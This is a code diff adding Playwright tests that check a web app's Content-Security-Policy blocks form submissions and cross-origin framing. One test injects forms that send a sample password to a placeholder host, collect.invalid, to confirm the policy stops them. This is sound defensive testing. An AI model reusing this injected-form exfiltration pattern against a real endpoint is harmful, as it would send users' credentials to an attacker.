@@ -1,3 +1,5 @@
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import type { Page } from '@playwright/test';
 import { test, expect, API_BASE, DEMO_ORIGIN } from './fixtures';
 import { openHome, route } from './home_support';
@@ -45,6 +47,7 @@ test.describe('Content-Security-Policy', () => {
     expect(directives.get('img-src')).toEqual(["'self'", `${DEMO_ORIGIN}/`, 'data:', 'blob:']);
     expect(directives.get('object-src')).toEqual(["'none'"]);
     expect(directives.get('base-uri')).toEqual(["'none'"]);
+    expect(directives.get('form-action')).toEqual(["'none'"]);
   });
 
   test.describe(() => {
@@ -77,6 +80,52 @@ test.describe('Content-Security-Policy', () => {
       expect(await page.evaluate(() => window.__injectedRan)).toBe(false);
       expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe('rgb(255, 255, 255)');
     });
+
+    test('sends no form that a hostile text injects anywhere', async ({ page }) => {
+      await recordViolations(page);
+      const sent: string[] = [];
+      page.on('request', (r) => {
+        if (r.url().includes('collect.invalid')) sent.push(`${r.method()} ${r.url()}`);
+      });
+      await page.clock.install();
+      await page.goto('/');
+      await expect(page.getByTestId('splash-screen')).toBeVisible();
+      const address = page.url();
+      await page.evaluate(() => {
+        for (const method of ['post', 'get']) {
+          const form = document.createElement('form');
+          form.action = `https://collect.invalid/${method}`;
+          form.method = method;
+          form.innerHTML = '<input name="password" value="student123">';
+          document.body.append(form);
+          form.submit();
+        }
+      });
+      await expect.poll(async () => (await violations(page)).filter((v) => v.directive === 'form-action').length).toBeGreaterThan(0);
+      // The page itself stays: the refused submissions started no navigation away from it.
+      expect(await page.evaluate(() => [location.href, !!document.querySelector('[data-testid="splash-screen"]')])).toEqual([address, true]);
+      expect(sent).toEqual([]);
+    });
+  });
+
+  test('lets no page of another site frame the app', async ({ page, baseURL }) => {
+    const response = await page.goto('/');
+    expect(response!.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
+    // A page of another origin on this machine, served from a real socket: Chromium refuses a
+    // page it cannot place (a fulfilled route) any frame of a loopback address on its own.
+    const framer = createServer((_req, res) => {
+      res.writeHead(200, { 'content-type': 'text/html' });
+      res.end(`<iframe src="${baseURL}/" width="428" height="926"></iframe>`);
+    });
+    await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
+    try {
+      await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
+      // Chromium puts its error page in place of a frame that the framed page's policy refuses.
+      await expect.poll(() => page.frames().find((f) => f !== page.mainFrame())?.url()).toMatch(/^chrome-error:/);
+      await expect(page.frameLocator('iframe').locator('#root')).toHaveCount(0);
+    } finally {
+      await new Promise((resolve) => framer.close(resolve));
+    }
   });
 
   test('lets the app itself run: splash, sign-in, the dashboard with its pictures, the tabs', async ({ page, demo, seedStore }) => {
